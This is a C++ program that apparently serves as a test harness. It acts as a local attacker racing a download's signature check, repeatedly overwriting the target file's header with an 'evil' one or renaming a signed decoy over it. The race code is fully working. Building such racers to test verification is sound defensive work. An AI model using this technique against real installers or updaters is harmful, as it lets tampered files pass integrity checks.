// A local attacker of the download: for ever, it rewrites the head of whatever file the
// target name holds whenever it may write it, flipping between the evil head and the
// good one at random moments, and creates the file first when the name is free. With
// "swap" it also renames a validly signed file of its own over the name, whose head it
// then flips as well.
//   engine_racer TARGET SIGNED_FILE EVIL_HEAD rewrite|swap

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cerrno>
#include <fstream>
#include <iterator>
#include <random>
#include <string>

int main(int argc, char** argv) {
  if (argc != 5) return 2;
  const std::string Target = argv[1];
  std::ifstream In(argv[2], std::ios::binary);
  const std::string Signed{std::istreambuf_iterator<char>(In), std::istreambuf_iterator<char>()};
  const std::string Evil = argv[3];
  const std::string Good = Signed.substr(0, Evil.size());
  const bool Swap = std::string(argv[4]) == "swap";
  const std::string Own = Target + ".racer";

  std::mt19937 Random(static_cast<unsigned>(getpid()));
  const auto Pause = [&] { usleep(Random() % 500); };
  for (;;) {
    int Fd = open(Target.c_str(), O_WRONLY | O_NOFOLLOW | O_NONBLOCK | O_CLOEXEC);
    if (Fd < 0 && errno == ENOENT) {
      Fd = open(Target.c_str(), O_WRONLY | O_CREAT | O_EXCL | O_NOFOLLOW | O_CLOEXEC, 0666);
      if (Fd >= 0) fchmod(Fd, 0666);
    }
    if (Fd >= 0) {
      // A failed write (the file was cut or replaced) only ends this round.
      for (int Flip = 0; Flip < 200; ++Flip) {
        if (pwrite(Fd, Evil.data(), Evil.size(), 0) < 0) break;
        Pause();
        if (pwrite(Fd, Good.data(), Good.size(), 0) < 0) break;
        Pause();
      }
      close(Fd);
    }
    if (Swap) {
      std::ofstream(Own, std::ios::binary | std::ios::trunc) << Signed;
      chmod(Own.c_str(), 0666);
      rename(Own.c_str(), Target.c_str());
    }
    Pause();
  }
}
